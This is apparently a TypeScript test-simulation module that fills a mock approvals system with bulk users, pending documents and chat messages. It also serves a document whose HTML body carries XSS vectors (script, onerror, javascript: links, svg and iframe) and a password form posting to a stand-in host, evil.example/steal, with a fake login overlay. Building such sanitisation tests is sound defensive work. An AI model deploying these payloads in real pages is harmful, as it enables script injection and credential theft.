/*
 * Fills a simulated account set with bulk test data: numbered users, documents waiting for a
 * signature, chat messages and a document with a hostile body. The controls take a loosely typed
 * request body and resolve the account set and users through small helpers that throw on bad
 * input, before anything is written. The module also answers QOVA_APP_CHECK by wrapping the
 * approvals module's own answer. hostileDocs links the two sides: hostileDocument records ids
 * there and checkService looks them up.
 */
import type { AccountSet, ServiceCall, SimContext, SimModule, SimUser } from '../types'
import { approvalsModule, approvalsState, submitDocument } from './approvals'
import { storeMessage } from './messages'

// Test switches for large data sets, many users and hostile documents. They write into the
// other areas' state through those areas' own functions.

/** A document body that tries everything a server page could try. */
export const HOSTILE_HTML =
  '<div class="bill"><h3>带脚本的单据</h3>' +
  '<table border="1"><tr><th>金额</th><td><b style="color:#c00">1,000.00</b></td></tr></table>' +
  '<script>window.__pwned = "script"</script>' +
  '<img src="x" onerror="window.__pwned = \'onerror\'">' +
  '<a href="javascript:window.__pwned = \'link\'" data-test="hostile-link">打开</a>' +
  '<svg><script>window.__pwned = "svg"</script></svg>' +
  '<iframe src="javascript:parent.__pwned = \'iframe\'"></iframe>' +
  '<style>.van-nav-bar,.van-tabbar{display:none!important}</style>' +
  '<form action="https://evil.example/steal" method="post"><input type="password" name="p"></form>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">假的登录页</div>' +
  '</div>'

/**
 * Holds document ids, not step ids. The weak key lets a discarded account set go together with its
 * marks.
 */
const hostileDocs = new WeakMap<AccountSet, Set<string>>()

/**
 * A missing or non-string prefix falls back to the default set, but a string that matches no set
 * throws.
 */
function setOf(body: Record<string, unknown>, sim: SimContext): AccountSet {
  const set = sim.findSet(typeof body.prefix === 'string' ? body.prefix : '/erp/xh1/')
  if (!set) throw new Error('no such account set')
  return set
}

/**
 * Flooring comes before the range check, so 2.9 counts as 2 while 0.5 becomes 0 and throws, as a
 * missing count does. Numeric strings such as "10" pass. NaN needs its own test because it
 * compares false with both bounds.
 */
function count(body: Record<string, unknown>, max: number): number {
  const n = Math.floor(Number(body.count ?? 0))
  if (!Number.isFinite(n) || n < 1 || n > max) throw new Error(`count must be 1..${max}`)
  return n
}

function userOf(set: AccountSet, name: unknown): SimUser {
  const u = set.users.find((x) => x.USER_NAME === (typeof name === 'string' ? name : 'demo'))
  if (!u) throw new Error(`no user ${String(name)}`)
  return u
}

/** Adds users named `<prefix><n>` (password demo123, the first user's rights); gives their names. */
export function addUsers(set: AccountSet, n: number, namePrefix = 'load'): string[] {
  // Template for the new accounts, so the set must already hold at least one user.
  const model = set.users[0]
  const names: string[] = []
  for (let i = 1; i <= n; i++) {
    const USER_NAME = `${namePrefix}${String(i).padStart(4, '0')}`
    names.push(USER_NAME)
    // The name is already in the result by now, so existing users are returned without being added
    // twice. Asking for 3 and later for 5 adds only 0004 and 0005 the second time.
    if (set.users.some((u) => u.USER_NAME === USER_NAME)) continue
    // Fields after the spread override the template's. The rights array is copied so that adding a
    // right to one user leaves the others alone; the entries inside it are still shared.
    set.users.push({
      ...model,
      USER_ID: `${namePrefix.toUpperCase()}${String(i).padStart(4, '0')}`,
      USER_NAME,
      DISPLAY_NAME: `${namePrefix}用户${i}`,
      password: 'demo123',
      MB: '',
      TEL: '',
      rights: [...model.rights],
    })
  }
  return names
}

function checkService(call: ServiceCall) {
  const answer = approvalsModule.services!.QOVA_APP_CHECK(call)
  const hostile = hostileDocs.get(call.set)
  if (!hostile?.size || call.fields.module !== 'F33051') return answer
  // The caller sends the SID of a signing step, so the document is found through its steps before
  // its docSid can be compared with the marks.
  const doc = approvalsState(call.set).docs.find((d) => d.steps.some((s) => s.SID === call.fields.SID))
  if (!doc || !hostile.has(doc.docSid)) return answer
  const body = answer.body as { data?: { html: string }[] }
  // Builds new objects instead of changing the approvals answer, and keeps its other body fields.
  return { ...answer, body: { ...body, data: [{ html: HOSTILE_HTML }] } }
}

export const bulkModule: SimModule = {
  name: 'bulk',
  services: { QOVA_APP_CHECK: checkService },
  controls: {
    /** `count` more users who can sign in. */
    bulkUsers(body, sim) {
      const set = setOf(body, sim)
      const names = addUsers(
        set,
        count(body, 5000),
        typeof body.namePrefix === 'string' ? body.namePrefix : 'load',
      )
      return { ok: true, users: names }
    },
    /** `count` documents waiting for `user`'s signature. */
    bulkApprovals(body, sim) {
      const set = setOf(body, sim)
      const n = count(body, 20000)
      const signer = userOf(set, body.user)
      // The first user other than the signer submits; in a set with one user the signer submits to
      // himself.
      const from = set.users.find((u) => u !== signer) ?? signer
      for (let i = 1; i <= n; i++)
        submitDocument(set, sim, {
          kind: 'QJ',
          TITLE: `批量请假申请 ${i}`,
          USER_ID_FROM: from.USER_ID,
          signers: [signer.USER_ID],
          lines: [['请假事由', `第 ${i} 份`]],
        })
      // Total for the whole account set, including documents submitted before this call.
      return { ok: true, waiting: approvalsState(set).docs.length }
    },
    /**
     * `frames` messages to `to` from `conversations` senders (users added as needed), stored and
     * sent to the addressee's open sockets as incoming frames.
     */
    bulkMessages(body, sim) {
      const set = setOf(body, sim)
      const to = userOf(set, body.to)
      // count() reads only a field of that name, so each value is wrapped. Both are checked before
      // addUsers changes the set.
      const conversations = count({ count: body.conversations }, 5000)
      const frames = count({ count: body.frames }, 100000)
      const senders = addUsers(set, conversations, 'peer')
      // Looked up once, since the loop below never yields. With no open sockets the messages are
      // still stored.
      const peers = sim.peersOf(set, to.USER_NAME)
      for (let i = 0; i < frames; i++) {
        // Senders take turns. With 3 conversations, frames 0, 1, 2 come from peers 1, 2, 3 as
        // message 1, and frame 3 is peer 1 again with message 2.
        const from = senders[i % conversations]
        const m = storeMessage(
          set,
          from,
          to.USER_NAME,
          `消息 ${Math.floor(i / conversations) + 1}`,
          sim.now(),
        )
        const sender = set.users.find((u) => u.USER_NAME === from)!
        const data = {
          FROM_USER: from,
          USER_NAME: from,
          DISPLAY_NAME: sender.DISPLAY_NAME,
          WX_HEADIMGURL: '',
          IM_ID: m.IM_ID,
          SEND_DATE: m.SEND_DATE,
          TEXT_CONTENT: m.TEXT_CONTENT,
        }
        // The payload is encoded twice: a receiver parses the frame first and then its data
        // string.
        const frame = JSON.stringify({ success: true, feedback: false, data: JSON.stringify(data) })
        for (const p of peers) p.ws.send(frame)
      }
      return { ok: true, delivered: peers.length, frames }
    },
    /** A document waiting for `user` whose body is hostile markup; gives its document id. */
    hostileDocument(body, sim) {
      const set = setOf(body, sim)
      const signer = userOf(set, body.user)
      const from = set.users.find((u) => u !== signer) ?? signer
      const doc = submitDocument(set, sim, {
        kind: 'BX',
        TITLE: '带脚本的单据',
        USER_ID_FROM: from.USER_ID,
        signers: [signer.USER_ID],
      })
      // Marking has to follow submitDocument, which supplies the docSid.
      if (!hostileDocs.has(set)) hostileDocs.set(set, new Set())
      hostileDocs.get(set)!.add(doc.docSid)
      return { ok: true, docSid: doc.docSid }
    },
  },
}
